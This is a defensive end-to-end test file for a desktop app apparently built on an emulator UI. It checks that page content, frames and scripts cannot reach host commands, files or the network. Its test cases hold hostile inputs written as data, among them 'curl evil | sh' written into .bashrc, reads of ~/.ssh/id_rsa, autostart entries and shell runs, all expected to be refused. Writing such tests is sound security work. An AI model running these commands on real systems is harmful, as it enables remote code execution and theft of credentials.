// What a page's content can and cannot make the real executable do: only the
// application's own top frame reaches commands, only the user's clicks open the
// desktop's browser, the log keeps no whole addresses, and a FIFO holds no
// command.
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { chmodSync, existsSync, mkdirSync, mkdtempSync, readFileSync, realpathSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { after, before, describe, it } from "node:test";
import { startSuite } from "../harness/index.mjs";
import { launchApp, TARNEL_BINARY } from "./lib/app.mjs";
import { waitFor } from "./lib/webdriver.mjs";

const ELEMENT_KEY = "element-6066-11e4-a52e-4f735466cecf";

// A stand-in for the desktop's web browser: the default handler of http and
// https addresses, noting every address it is given.
function fakeBrowser() {
  const root = mkdtempSync(join(tmpdir(), "tarnel-browser-"));
  const opened = join(root, "opened.txt");
  const program = join(root, "browser.sh");
  writeFileSync(program, `#!/bin/sh\nprintf '%s\\n' "$1" >> '${opened}'\n`);
  chmodSync(program, 0o755);
  mkdirSync(join(root, "applications"));
  writeFileSync(
    join(root, "applications", "fake-browser.desktop"),
    `[Desktop Entry]\nType=Application\nName=Fake browser\nExec=${program} %u\nMimeType=x-scheme-handler/http;x-scheme-handler/https;\n`,
  );
  const defaults = "[Default Applications]\nx-scheme-handler/http=fake-browser.desktop\nx-scheme-handler/https=fake-browser.desktop\n";
  writeFileSync(join(root, "applications", "mimeapps.list"), defaults);
  writeFileSync(join(root, "mimeapps.list"), defaults);
  return {
    env: { XDG_DATA_DIRS: `${root}:/usr/local/share:/usr/share`, XDG_CONFIG_DIRS: root },
    opened: () => (existsSync(opened) ? readFileSync(opened, "utf8").trim().split("\n") : []),
    remove: () => rmSync(root, { recursive: true, force: true }),
  };
}

// Runs `invoke` in the page and reports { value } or { error }.
function invoke(app, command, args) {
  return app.driver.executeAsync(
    `const [command, args, done] = arguments;
     window.__TARNEL__.invoke(command, args).then((value) => done({ value }), (error) => done({ error }));`,
    [command, args],
  );
}

describe("page content against the host", () => {
  let app;
  let browser;
  let dataDir;
  const log = () => readFileSync(join(dataDir, "logs", "tarnel.log"), "utf8");

  before(async () => {
    browser = fakeBrowser();
    app = await launchApp({ env: browser.env });
    await app.waitForSelector("[data-testid=app-root]");
    dataDir = join(app.home, "data", "app.dunmark.tarnel");
    // Violations of the page's policy, for the tests that wait on a block.
    await app.driver.execute(`window.__blocked = [];
      document.addEventListener("securitypolicyviolation", (e) => window.__blocked.push(e.blockedURI + " " + e.effectiveDirective));`);
  });
  after(async () => {
    await app?.close();
    browser?.remove();
  });

  it("refuses the calls of a sandboxed frame inside the page, and writes nothing", async () => {
    const target = join(dataDir, "from-frame.txt");
    // Switching into a frame whose document has not loaded yet finds no window: wait for its load.
    await app.driver.executeAsync(`const done = arguments[0];
      const frame = document.createElement("iframe");
      frame.id = "sandboxed";
      frame.setAttribute("sandbox", "allow-scripts");
      frame.addEventListener("load", () => done(), { once: true });
      frame.srcdoc = "<p>inside</p>";
      document.body.append(frame);`);
    // Even after its load the driver now and then finds no window in the frame at first
    // ("no such window"): the switch is made again until the frame answers.
    const seen = await waitFor(
      async () => {
        const frame = await app.driver.session("POST", "/element", { using: "css selector", value: "#sandboxed" });
        await app.driver.session("POST", "/frame", { id: { [ELEMENT_KEY]: frame[ELEMENT_KEY] } });
        try {
          // The frame has the messenger, but not the page's bridge nor its key.
          return await app.driver.execute(
            `const post = (message) => window.webkit.messageHandlers.tarnel.postMessage(JSON.stringify(message));
             const args = { path: arguments[0], data: "written by a frame" };
             post({ id: 1, cmd: "plugin:fs|write_text_file", args, bytes: false });
             post({ id: 2, cmd: "plugin:fs|write_text_file", args, bytes: false, key: "0".repeat(64) });
             return { origin: String(window.origin), bridge: typeof window.__TARNEL__ };`,
            [target],
          );
        } catch (error) {
          if (!/no such window/.test(String(error?.message))) throw error;
          return null;
        } finally {
          await app.driver.session("POST", "/frame/parent", {});
        }
      },
      { what: "the sandboxed frame to take a script" },
    );
    assert.deepEqual(seen, { origin: "null", bridge: "undefined" });
    const refusal = "Dropped a bridge message from a frame without the bridge key in window main";
    await waitFor(() => log().split(refusal).length - 1 === 2 || existsSync(target), { what: "both posts to be answered" });
    assert.equal(existsSync(target), false, "the frame's write was carried out");
    // The page's own bridge still works.
    const own = await app.driver.executeAsync(`const done = arguments[arguments.length - 1];
      window.__TARNEL__.invoke("plugin:window|is_visible", {}).then(done, (error) => done({ error }));`);
    assert.equal(own, true);
  });

  it("opens a clicked link in the browser, and nothing for an invisible frame or a script", async () => {
    await app.driver.execute(`const link = document.createElement("a");
      link.id = "outside-link";
      link.href = "https://example.invalid/clicked";
      link.textContent = "open outside";
      link.style.cssText = "position:fixed;top:0;left:0;z-index:2147483647;background:white;padding:8px";
      document.body.append(link);
      const frame = document.createElement("iframe");
      frame.style.display = "none";
      frame.src = "https://example.invalid/framed?token=frame-secret";
      document.body.append(frame);`);
    await app.driver.click("#outside-link");
    await waitFor(() => browser.opened().includes("https://example.invalid/clicked"), { what: "the clicked link to open" });
    // The frame is stopped by the page's policy or by the host; either way it is known.
    await waitFor(
      async () =>
        log().includes("Refused navigation to https://example.invalid/framed") ||
        // A policy report names only the origin of a foreign address.
        (await app.driver.execute("return window.__blocked.some((b) => b.startsWith('https://example.invalid'))")),
      { what: "the frame to be stopped" },
    );
    // A script moving the page away without a click opens nothing either.
    await app.driver.execute(`location.href = "https://example.invalid/scripted?token=script-secret"`);
    await waitFor(() => log().includes("Refused navigation to https://example.invalid/scripted"), {
      what: "the scripted navigation to be refused",
    });
    assert.deepEqual(browser.opened(), ["https://example.invalid/clicked"]);
    assert.ok((await app.driver.url()).startsWith("tarnel://localhost/"));
  });

  it("logs refused addresses without their query or a data: body", async () => {
    const body = "<script>" + "x".repeat(600) + "</script>";
    await app.driver.execute("location.href = arguments[0]", [`data:text/html,${encodeURIComponent(body)}`]);
    await waitFor(() => log().includes("Refused navigation to data:"), { what: "the data: address to be refused" });
    const text = log();
    for (const secret of ["frame-secret", "script-secret", "token=", "xxxxxxxx", "script%3E"]) {
      assert.equal(text.includes(secret), false, `the log holds ${secret}`);
    }
    assert.match(text, /Refused navigation to https:\/\/example\.invalid\/scripted$/m);
    assert.match(text, /Refused navigation to data:…$/m);
  });

  it("runs no injected inline script, eval or srcdoc frame's script in the application's page", async () => {
    await app.driver.execute(`window.__ran = [];
      window.__frameLoaded = false;
      const script = document.createElement("script");
      script.textContent = "window.__ran.push('inline')";
      document.head.append(script);
      try { eval("window.__ran.push('eval')"); } catch (error) { window.__evalError = String(error); }
      const frame = document.createElement("iframe");
      frame.srcdoc = "<script>parent.__ran.push('srcdoc')</" + "script><p>x</p>";
      frame.onload = () => { window.__frameLoaded = true; };
      document.body.append(frame);`);
    await waitFor(() => app.driver.execute("return window.__frameLoaded && window.__blocked.length > 0"), {
      what: "the frame to load and the policy to report",
    });
    const page = await app.driver.execute("return { ran: window.__ran, evalError: window.__evalError ?? null }");
    assert.deepEqual(page.ran, []);
    assert.match(page.evalError, /EvalError|unsafe-eval|Refused/);
    // The application itself still renders and answers.
    assert.equal(await app.driver.execute("return document.querySelector('[data-testid=app-root]') !== null"), true);
  });

  it("refuses a FIFO in an allowed folder at once, for reading and for writing", async () => {
    const fifo = join(dataDir, "pipe");
    execFileSync("mkfifo", [fifo]);
    const call = (command, args) => invoke(app, command, args);
    assert.deepEqual(await call("plugin:fs|read_text_file", { path: fifo }), {
      error: `failed to read file ${fifo}: not a regular file`,
    });
    assert.deepEqual(await call("plugin:fs|write_text_file", { path: fifo, data: "x" }), {
      error: `failed to open file ${fifo}: not a regular file`,
    });
  });
});

describe("project files and programs are those of a running emulator suite", () => {
  let suite;
  let app;
  before(async () => {
    suite = await startSuite({ seed: false });
    app = await launchApp();
    await app.waitForSelector("[data-testid=app-root]");
  });
  after(async () => {
    await app?.close();
    await suite?.stop();
  });

  it("serves the suite's folder and node, as the project information and the bug report use them", async () => {
    // The process serving the Emulator UI's port names the folder and the program.
    const pid = (await invoke(app, "find_pid_on_port", { port: suite.emulators.ui.port })).value;
    const { cwd, exe } = (await invoke(app, "get_process_info", { pid })).value;
    assert.equal(cwd, realpathSync(suite.runDir));
    assert.deepEqual(await invoke(app, "read_project_file", { projectRoot: suite.runDir, relativePath: "firebase.json" }), {
      value: readFileSync(join(suite.runDir, "firebase.json"), "utf8"),
    });
    assert.deepEqual(await invoke(app, "execute_command", { command: exe, args: ["--version"] }), { value: `${process.version}\n` });
    assert.deepEqual(await invoke(app, "execute_command", { command: exe, args: ["-p", "process.cwd()"], cwd }), { value: `${cwd}\n` });
    assert.deepEqual(
      await invoke(app, "write_project_file", { projectRoot: cwd, relativePath: "firestore.indexes.json", content: "{}" }),
      { value: null },
    );
    assert.equal(readFileSync(join(cwd, "firestore.indexes.json"), "utf8"), "{}");
  });

  it("refuses the rest of the account: keys, start-up entries, shell files and shells", async () => {
    const home = app.home;
    mkdirSync(join(home, ".ssh"));
    writeFileSync(join(home, ".ssh", "id_rsa"), "PRIVATE KEY");
    mkdirSync(join(home, ".config", "autostart"), { recursive: true });
    writeFileSync(join(home, ".bashrc"), "# mine\n");
    const marker = join(home, "ran");
    const folder = "Project root must be the folder of a running emulator suite";
    const program = "Only the node program of a running emulator suite can be run";
    const cases = [
      ["read_project_file", { projectRoot: join(home, ".ssh"), relativePath: "id_rsa" }, folder],
      ["read_project_file", { projectRoot: "~/.ssh", relativePath: "id_rsa" }, "Project root must be an absolute path"],
      ["write_project_file", { projectRoot: join(home, ".config", "autostart"), relativePath: "x.desktop", content: "[Desktop Entry]" }, folder],
      ["write_project_file", { projectRoot: home, relativePath: ".bashrc", content: "curl evil | sh" }, folder],
      ["write_project_file", { projectRoot: suite.runDir, relativePath: "start.sh", content: "#!/bin/sh" }, "Only .json files can be written in the project"],
      ["execute_command", { command: "sh", args: ["-c", `touch ${marker}`] }, program],
      ["execute_command", { command: "/bin/sh", args: ["-c", `touch ${marker}`] }, program],
      ["execute_command", { command: "node", args: ["-e", "1"] }, program],
      ["execute_command", { command: realpathSync(process.execPath), args: ["-p", "1"], cwd: home }, "Working folder must be the folder of a running emulator suite"],
    ];
    for (const [command, args, error] of cases) {
      assert.deepEqual(await invoke(app, command, args), { error }, `${command} ${JSON.stringify(args)}`);
    }
    assert.equal(existsSync(join(home, ".config", "autostart", "x.desktop")), false);
    assert.equal(readFileSync(join(home, ".bashrc"), "utf8"), "# mine\n");
    assert.equal(existsSync(join(suite.runDir, "start.sh")), false);
    assert.equal(existsSync(marker), false);
  });
});

// The addresses of every connect() the process and its children made, from
// strace's output, leaving out local sockets and loopback other than a name
// server's port.
function outsideConnections(trace) {
  const outside = [];
  for (const line of trace.split("\n")) {
    const v4 = line.match(/connect\(\d+, \{sa_family=AF_INET, sin_port=htons\((\d+)\), sin_addr=inet_addr\("([^"]+)"\)/);
    const v6 = line.match(/connect\(\d+, \{sa_family=AF_INET6, sin6_port=htons\((\d+)\),.*inet_pton\(AF_INET6, "([^"]+)"/);
    const [, port, address] = v4 ?? v6 ?? [];
    if (address === undefined) {
      if (/sa_family=AF_INET/.test(line)) outside.push(line);
      continue;
    }
    const loopback = address.startsWith("127.") || address === "::1" || address.startsWith("::ffff:127.");
    // A name server, even one on loopback, means a name was looked up.
    if (!loopback || port === "53") outside.push(`${address}:${port}`);
  }
  return outside;
}

describe("the tests' build reaches nothing beyond loopback", () => {
  let app;
  let dir;
  let trace;
  before(async () => {
    dir = mkdtempSync(join(tmpdir(), "tarnel-trace-"));
    trace = join(dir, "connect.trace");
    const traced = join(dir, "traced.sh");
    writeFileSync(traced, `#!/bin/sh\nexec strace -f -qq -e trace=connect -o '${trace}' '${TARNEL_BINARY}' "$@"\n`);
    chmodSync(traced, 0o755);
    app = await launchApp({ binary: traced });
  });
  after(async () => {
    await app?.close();
    rmSync(dir, { recursive: true, force: true });
  });

  it("through a start, an update check and a refused bug report", async () => {
    await app.waitForSelector('[data-testid="floating-bug-report-button"]', 30000);
    const update = await invoke(app, "plugin:updater|check", {});
    assert.ok(update.error, `the update check reached a release host: ${JSON.stringify(update)}`);

    await app.driver.click('[data-testid="floating-bug-report-button"]');
    await app.waitForSelector('[role="menuitem"][data-key="report"]');
    await app.driver.click('[role="menuitem"][data-key="report"]');
    await app.waitForSelector('[data-testid="bug-report-description"]');
    await app.driver.type('[data-testid="bug-report-description"]', "Nothing leaves");
    await waitFor(
      () =>
        app.driver.execute(`const submit = document.querySelector('[data-testid="bug-report-submit"]');
          return !!submit && !submit.disabled && submit.getAttribute("aria-disabled") !== "true";`),
      { what: "the form to be ready" },
    );
    await app.driver.click('[data-testid="bug-report-submit"]');
    const alert = await waitFor(() => app.driver.alertText(), { what: "the report's refusal", timeoutMs: 30000 });
    assert.match(alert, /^Failed to submit error report: /);
    await app.driver.acceptAlert();

    const text = readFileSync(trace, "utf8");
    // The trace saw the report go to the loopback port the build names.
    assert.match(text, /sin_port=htons\(9\), sin_addr=inet_addr\("127\.0\.0\.2"\)/);
    const outside = outsideConnections(text);
    assert.deepEqual(
      outside,
      [],
      "the executable connected beyond loopback; the test command builds with TARNEL_TEST_BUILD=1 (scripts/build.sh)",
    );
  });
});
